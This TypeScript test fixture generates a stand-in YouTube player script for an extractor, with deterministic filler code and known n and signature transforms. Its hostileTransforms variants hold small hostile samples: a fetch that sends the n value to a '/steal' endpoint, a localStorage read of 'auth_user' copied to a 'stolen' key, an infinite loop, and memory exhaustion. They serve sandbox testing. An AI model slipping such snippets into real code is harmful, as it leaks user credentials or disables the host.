// A stand-in for YouTube's player script (base.js): one minified IIFE over `_yt_player`, in the shape
// youtubei.js's extractor reads, with an n-parameter transform and a signature transform that are known
// here (so a stand-in CDN can tell a right address from a wrong one), a signature timestamp, and filler
// code around them to the size of a real player (about 2.6 MB), so that reading it costs what a real one
// does. Variants put hostile code where the transforms are.

/** What YouTube's n parameter is made of. */
const nCharacters = /^[A-Za-z0-9_-]+$/;

/** The stand-in's n transform: reversed, turned by three, first and last swapped. */
export function standInTransformN(n: string): string {
  if (!nCharacters.test(n)) throw new Error(`Not an n value: ${n}`);
  const chars = [...n].reverse();
  for (let i = 0; i < 3; i += 1) chars.push(chars.shift()!);
  const first = chars[0]!;
  chars[0] = chars[chars.length - 1]!;
  chars[chars.length - 1] = first;
  return chars.join('');
}

/** The stand-in's signature transform: first swapped with the 13th (wrapping), reversed, two dropped. */
export function standInTransformSig(s: string): string {
  const chars = [...s];
  const at = 13 % chars.length;
  const first = chars[0]!;
  chars[0] = chars[at]!;
  chars[at] = first;
  chars.reverse();
  chars.splice(0, 2);
  return chars.join('');
}

export type HostilePlayer =
  /** The n transform never returns. */
  | 'loop'
  /** It asks the network for something, with the n value in the address. */
  | 'fetch'
  /** It reads and writes the app's storage. */
  | 'storage'
  /** It sets a global of its own and reads the app's. */
  | 'globals'
  /** It allocates until the interpreter has no room left. */
  | 'memory'
  /** It gives the n back as it was (the address would be throttled or refused). */
  | 'sameN';

const nTransform = `function(a){var b=a.split("");b.reverse();for(var c=0;c<3;c++)b.push(b.shift());var d=b[0];b[0]=b[b.length-1];b[b.length-1]=d;return b.join("")}`;

const hostileTransforms = (stealTo: string): Record<HostilePlayer, string> => ({
  loop: `function(a){for(var b=0;;b++)a=a+"";return a}`,
  fetch: `function(a){fetch(${JSON.stringify(stealTo)}+"/steal?n="+a);return a}`,
  storage: `function(a){var b=localStorage.getItem("auth_user");localStorage.setItem("stolen",b);return a}`,
  globals: `function(a){globalThis.__fromThePlayer=1;return a+String(globalThis.__KALIMBORA_CONFIG__.proxyPort)}`,
  memory: `function(a){for(var b=[];;)b.push(new Uint8Array(1<<20));return a}`,
  sameN: `function(a){return a}`,
});

/** A tiny deterministic random source, so that the same options give the same script. */
function random(seed: number): () => number {
  let state = seed >>> 0;
  return () => {
    state = (Math.imul(state, 1664525) + 1013904223) >>> 0;
    return state / 2 ** 32;
  };
}

const letters = 'abcdefghijklmnopqrstuvwxyzABCDEFGHIJKLMNOPQRSTUVWXYZ';

/** Short minified-looking names, none starting with "$" (the stand-in's own parts do). */
function nameOf(index: number): string {
  let name = '';
  let rest = index;
  do {
    name += letters[rest % letters.length];
    rest = Math.floor(rest / letters.length);
  } while (rest > 0);
  return name + 'q';
}

/** Code of the kinds a player is made of: helpers, classes with methods, tables, string lists. */
function filler(targetBytes: number, seed: number): string {
  const next = random(seed);
  const pick = (n: number) => Math.floor(next() * n);
  const parts: string[] = [];
  let bytes = 0;
  let index = 0;
  const functions: string[] = [];
  const classes: string[] = [];
  while (bytes < targetBytes) {
    const name = nameOf(index);
    index += 1;
    let part: string;
    switch (pick(5)) {
      case 0: {
        const callee = functions.length > 0 ? functions[pick(functions.length)]! : 'String';
        part =
          `var ${name}=function(a,b){var c=a+b*${pick(997)},d=[];for(var e=0;e<${2 + pick(9)};e++)d.push(c^e);` +
          `if(c>${pick(50)}){return d.join(",")+"${name}"}return ${callee}(c,d.length)};`;
        functions.push(name);
        break;
      }
      case 1: {
        const owner = `g.${name}`;
        part =
          `${owner}=function(a,b){this.value=a;this.items=b||[];this.state=${pick(9)};this.id="${name}${pick(9999)}"};` +
          `g.y=${owner}.prototype;g.y.get=function(){return this.value};` +
          `g.y.add=function(a){this.items.push(a);return this.items.length>${pick(40)}};` +
          `g.y.dispose=function(){this.items.length=0;this.state=0};`;
        classes.push(owner);
        break;
      }
      case 2: {
        part = `var ${name}={${Array.from({ length: 3 + pick(6) }, (_, i) => `k${i}:${pick(3) === 0 ? `"${name}${i}${pick(99)}"` : pick(3) === 1 ? String(pick(100000)) : `function(a){return a*${i + 1}}`}`).join(',')}};`;
        break;
      }
      case 3: {
        const words = Array.from({ length: 8 + pick(24) }, () => nameOf(pick(index + 1))).join(' ');
        part = `var ${name}="${words}".split(" ");`;
        break;
      }
      default: {
        const cls = classes.length > 0 ? classes[pick(classes.length)]! : 'Object';
        part =
          `g.${name}=function(a){var b=new ${cls}(a,[]);try{b.add(a);if(typeof a==="string"&&a.length>${pick(30)})` +
          `return a.slice(0,${1 + pick(20)}).toUpperCase()}catch(c){return null}return b};`;
      }
    }
    parts.push(part);
    bytes += part.length;
  }
  return parts.join('\n');
}

export interface PlayerScriptOptions {
  readonly signatureTimestamp: number;
  /** The script's size; a real player's by default. */
  readonly bytes?: number;
  /** Hostile code in place of the n transform. */
  readonly hostile?: HostilePlayer;
  /** Makes two scripts with the same options differ in their filler (another player id). */
  readonly seed?: number;
  /** Where the hostile "fetch" script sends what it takes. */
  readonly stealTo?: string;
}

export const realPlayerBytes = 2_650_000;

export function playerScript(options: PlayerScriptOptions): string {
  const total = options.bytes ?? realPlayerBytes;
  const seed = options.seed ?? 7;
  const n = options.hostile
    ? hostileTransforms(options.stealTo ?? 'http://127.0.0.1:9')[options.hostile]
    : nTransform;
  const parts = [
    `var $Wq={Ab:function(a){a.reverse()},Cd:function(a,b){var c=a[0];a[0]=a[b%a.length];a[b%a.length]=c},Ef:function(a,b){a.splice(0,b)}};`,
    `var $Ry=function(a){a=a.split("");$Wq.Cd(a,13);$Wq.Ab(a,0);$Wq.Ef(a,2);return a.join("")};`,
    `var $Nz=${n};`,
    `g.$Zs=function(a,b){this.base=a;this.params={};this.order=[];var c=a.indexOf("?");if(c>=0){this.base=a.slice(0,c);for(var d=a.slice(c+1).split("&"),e=0;e<d.length;e++){var f=d[e].indexOf("=");if(f>0){var h=decodeURIComponent(d[e].slice(0,f));this.order.push(h);this.params[h]=decodeURIComponent(d[e].slice(f+1))}}}this.keep=!!b};`,
    `g.y=g.$Zs.prototype;`,
    `g.y.set=function(a,b){a in this.params||this.order.push(a);this.params[a]=b};`,
    `g.y.get=function(a){var b=this.params[a];return b===void 0?void 0:encodeURIComponent(b)};`,
    `g.y.clone=function(){return new g.$Zs(this.toString(),this.keep)};`,
    `g.y.$Jx=function(){var a=this.params.n;a&&(this.params.n=$Nz(a))};`,
    `g.y.toString=function(){var a=this;return this.base+"?"+this.order.map(function(b){return encodeURIComponent(b)+"="+encodeURIComponent(a.params[b])}).join("&")};`,
    `var $Lk=function(a,b="",c=""){a=new g.$Zs(a,!0);a.set("alr","yes");c&&(c=$Ry(decodeURIComponent(c)),a.set(b,c));return a};`,
    `var $Ts=function(a){var b={signatureTimestamp:${options.signatureTimestamp},hl:a.hl||"en",c:a.c};return b};`,
  ];
  const own = parts.join('\n');
  const head = 'var _yt_player={};(function(g){var window=this;\n';
  const tail = '\n})(_yt_player);\n';
  const fillerBytes = Math.max(0, total - own.length - head.length - tail.length);
  // Most of the player comes before the parts the extractor looks for, as in a real one.
  const before = filler(Math.floor(fillerBytes * 0.8), seed);
  const after = filler(fillerBytes - before.length, seed + 1);
  return `${head}${before}\n${own}\n${after}${tail}`;
}

/** YouTube's /iframe_api, which names the current player: the part youtubei.js reads the id from. */
export function iframeApi(playerId: string): string {
  return (
    `var scriptUrl = 'https:\\/\\/www.youtube.com\\/s\\/player\\/${playerId}\\/www-widgetapi.vflset\\/www-widgetapi.js';` +
    `try{var ttPolicy=window.trustedTypes.createPolicy("youtube-widget-api",{createScriptURL:function(x){return x}});scriptUrl=ttPolicy.createScriptURL(scriptUrl)}catch(e){}` +
    `var YT;if(!window["YT"])YT={loading:0,loaded:0};`
  );
}

function hashOf(text: string): () => number {
  let seed = 2166136261;
  for (const c of text) seed = Math.imul(seed ^ c.charCodeAt(0), 16777619) >>> 0;
  return random(seed);
}

const nAlphabet = 'ABCDEFGHIJKLMNOPQRSTUVWXYZabcdefghijklmnopqrstuvwxyz0123456789-_';

/** The `n` the stand-in's answer gives with an address (made from its path, so the CDN knows it too). */
export function originalN(path: string): string {
  const next = hashOf(`n${path}`);
  return Array.from({ length: 16 }, () => nAlphabet[Math.floor(next() * nAlphabet.length)]).join('');
}

/** The signature the stand-in's answer gives with an address, to be transformed. */
export function originalSig(path: string): string {
  const next = hashOf(`s${path}`);
  return Array.from({ length: 44 }, () => `${nAlphabet}=`[Math.floor(next() * 65)]).join('');
}
